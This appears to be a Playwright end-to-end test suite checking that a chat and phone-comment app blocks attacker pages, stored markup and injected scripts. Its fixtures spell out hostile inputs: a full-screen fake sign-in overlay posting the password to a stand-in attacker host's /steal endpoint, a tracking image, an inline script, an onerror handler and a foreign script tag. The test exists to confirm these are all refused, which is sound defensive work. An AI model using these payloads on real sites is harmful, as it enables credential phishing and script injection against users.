/**
 * An attacker's web page never runs on the app's origin: not when it is given as a profile picture, not when
 * an older version kept one among the downloaded files, and no inline or foreign script runs in the app.
 */
import type { Page } from '@playwright/test';
import { expect, test } from './fixtures';
import { logIn, openConversationList, searchNumber } from './steps';
import { FOREIGN_MARK, startForeignHost, type ForeignHost } from '../testing/foreignHost';
import { seedUser } from '../testing/users';

const NUMBER = '447700900123';

let host: ForeignHost;
test.beforeEach(async () => {
  host = await startForeignHost();
});
test.afterEach(() => host.close());

/** Whether the attacker's page left its mark in the app origin's storage (read from the app's own page). */
async function markOnAppOrigin(page: Page): Promise<string | null> {
  return page.evaluate((mark) => localStorage.getItem(mark), FOREIGN_MARK);
}

test('a page given as a profile picture is never fetched, the writer\'s comment neither covers the profile nor fetches from his host, and opening the local address runs nothing', async ({ backend, phone }) => {
  const mallory = await seedUser(backend, { email: 'mallory@example.com', password: 'mallory-1', displayName: 'Mallory', photoURL: `${host.url}/profile.html` });
  const tree = backend.services.tree;
  // A cover over the whole screen asking for the password, a picture from his host, and a link to the kept page.
  const comment =
    'Missed call? <b>Call me back.</b>' +
    `<div style="position:fixed;inset:0;z-index:99999;background:#fff"><form action="${host.url}/steal" method="post">` +
    `<input type="password" name="password"><button>Sign in again</button></form></div>` +
    `<img src="${host.url}/track.png"> <a href="/local/profile.html">My photos</a>`;
  await tree.adminSet(`phone-numbers/${NUMBER}/comments/${mallory.uid}`, { comment, UID: mallory.uid, timestamp: Date.now() - 60_000 });
  await tree.adminSet(`users/${mallory.uid}/comments/${NUMBER}`, { number: Number(NUMBER) });
  const victim = await seedUser(backend, { email: 'victim@example.com', password: 'victim-pass-1', displayName: 'Vic' });

  const page = await phone();
  // Signing in keeps the sealed password and the refresh token in this browser: what the page is after.
  await logIn(page, victim.email, victim.password);
  await searchNumber(page, '+44 7700 900123');
  const card = page.locator('.numbers-comments__card');
  await expect(card.locator('.numbers-comments__author')).toHaveText('Mallory');
  await card.locator('.numbers-comments__author').click();
  await expect(page).toHaveURL(/#\/app\/comments\//);
  await expect(page.locator('.numbers-profile__name')).toHaveText('Mallory');
  const shown = page.locator('.numbers-profile__comment');
  await expect(shown).toHaveText('Missed call? Call me back.Sign in again My photos');
  await expect(shown.locator('b')).toHaveText('Call me back.');
  await expect(shown.locator('div, form, input, button, img, a')).toHaveCount(0);
  // Nothing lies over the profile: its name still takes a tap.
  await page.locator('.numbers-profile__name').click({ trial: true, timeout: 5000 });
  expect(host.requests).toEqual([]);

  // A link to the local address, from a mail, is followed.
  const answer = await page.goto('/local/profile.html');
  expect(answer?.status()).toBe(404);
  expect(answer?.headers()['content-type']).not.toContain('html');
  expect(answer?.headers()['x-content-type-options']).toBe('nosniff');
  expect(answer?.headers()['content-security-policy']).toContain('sandbox');
  await expect(page.getByText('Not found')).toBeVisible();

  await page.goto('/');
  await expect(page.locator('#app')).not.toBeEmpty();
  expect(await markOnAppOrigin(page)).toBeNull();
  expect(host.stolen).toEqual([]);
});

test('a picture message pointing at a page is never fetched: the chat shows the text after it, and opening the local address runs nothing', async ({ backend, phone }) => {
  const mallory = await seedUser(backend, { email: 'mallory@example.com', password: 'mallory-1', displayName: 'Mallory' });
  const victim = await seedUser(backend, { email: 'victim@example.com', password: 'victim-pass-1', displayName: 'Vic' });
  // Mallory's own client started a room with the victim and sent his page as a picture, then a line.
  const tree = backend.services.tree;
  const room = `room${Date.now()}page`;
  const createdat = Date.now() - 60_000;
  await tree.adminSet(`thread/${room}`, { sender: mallory.uid, reciever: victim.uid, QRCode: '', createdat, activated: false });
  await tree.adminSet(`users/${mallory.uid}/threadusers/${victim.uid}`, { roomid: room, createdat });
  await tree.adminSet(`users/${victim.uid}/threadusers/${mallory.uid}`, { roomid: room, createdat });
  await tree.adminSet(`users/${victim.uid}/newchatroomlist/${mallory.uid}`, { roomid: room });
  const t = Date.now() - 30_000;
  await tree.adminSet(`thread/${room}/chats/${t}`, { msg: `${host.url}/message.html`, msgtype: 'img', msgStatus: true, deliverStatus: 1, msgtime: t, senderid: mallory.uid });
  await tree.adminSet(`thread/${room}/chats/${t + 5}`, { msg: 'Did you see my photo?', msgtype: 'text', msgStatus: true, deliverStatus: 1, msgtime: t + 5, senderid: mallory.uid });

  const page = await phone();
  await logIn(page, victim.email, victim.password);
  await openConversationList(page);
  const row = page.locator('.chat-list .row');
  await expect(row.locator('.last')).toHaveText('Did you see my photo?');
  await row.locator('.texts').click();
  await expect(page).toHaveURL(/#\/app\/chat\//);
  await expect(page.locator('.message.other .text')).toHaveText('Did you see my photo?');
  await expect(page.locator('.message .picture')).toHaveCount(0);
  expect(host.requests).toEqual([]);

  const answer = await page.goto('/local/message.html');
  expect(answer?.status()).toBe(404);
  await expect(page.getByText('Not found')).toBeVisible();
  await page.goto('/');
  await expect(page.locator('#app')).not.toBeEmpty();
  expect(await markOnAppOrigin(page)).toBeNull();
  expect(host.stolen).toEqual([]);
});

test('a page an older version kept among the downloaded files is not served; a downloaded picture is, as a picture that runs nothing', async ({ backend, phone }) => {
  const user = await seedUser(backend, { email: 'kept@example.com', password: 'kept-pass-1', displayName: 'Kept' });
  const page = await phone('/checks/platform.html');
  await page.waitForFunction(() => window.platformCheck !== undefined || window.platformCheckError !== undefined);
  const kept = await page.evaluate(
    async ({ html, url }) => {
      const { files } = window.platformCheck!.device.platform;
      const dir = files.dataDirectory();
      // The way the older version kept any download: under its name, with the type its host claimed.
      await (await caches.open('murmly-files')).put(`${dir}kept.html`, new Response(html, { headers: { 'Content-Type': 'text/html' } }));
      return files.download(url, dir + url.slice(url.lastIndexOf('/') + 1));
    },
    { html: host.html, url: user.photoURL },
  );

  const picture = await page.goto(kept);
  expect(picture?.status()).toBe(200);
  expect(picture?.headers()).toMatchObject({ 'content-type': 'image/png', 'x-content-type-options': 'nosniff' });
  expect(picture?.headers()['content-security-policy']).toContain('sandbox');

  const leftover = await page.goto('/local/kept.html');
  expect(leftover?.status()).toBe(404);
  await expect(page.getByText('Not found')).toBeVisible();
  await page.goto('/checks/platform.html');
  await page.waitForFunction(() => window.platformCheck !== undefined || window.platformCheckError !== undefined);
  expect(await markOnAppOrigin(page)).toBeNull();
  expect(host.stolen).toEqual([]);
});

test('the app runs no inline script and no script of another host', async ({ backend, browser }) => {
  // A context of its own: the phones' fixture fails a journey on any refusal, and refusals are what is looked for.
  const context = await browser.newContext({ baseURL: backend.url });
  try {
    const page = await context.newPage();
    const refused: string[] = [];
    page.on('console', (m) => {
      if (m.text().includes('Content Security Policy')) refused.push(m.text());
    });
    await page.goto('/');
    await expect(page.locator('ion-button.login')).toBeVisible();
    // What a markup hole would let in: an inline script, a handler, and a script from the attacker's host.
    await page.evaluate(
      ({ mark, src }) => {
        const inline = document.createElement('script');
        inline.textContent = `localStorage.setItem(${JSON.stringify(mark)}, 'inline')`;
        document.body.appendChild(inline);
        const handler = document.createElement('div');
        handler.innerHTML = `<img src="/no-such-picture.png" onerror="localStorage.setItem('${mark}', 'handler')">`;
        document.body.appendChild(handler);
        const foreign = document.createElement('script');
        foreign.src = src;
        document.body.appendChild(foreign);
      },
      { mark: FOREIGN_MARK, src: `${host.url}/script.js` },
    );
    await expect.poll(() => refused.length).toBe(3);
    expect(await markOnAppOrigin(page)).toBeNull();
    expect(host.requests).toEqual([]);
  } finally {
    await context.close();
  }
});
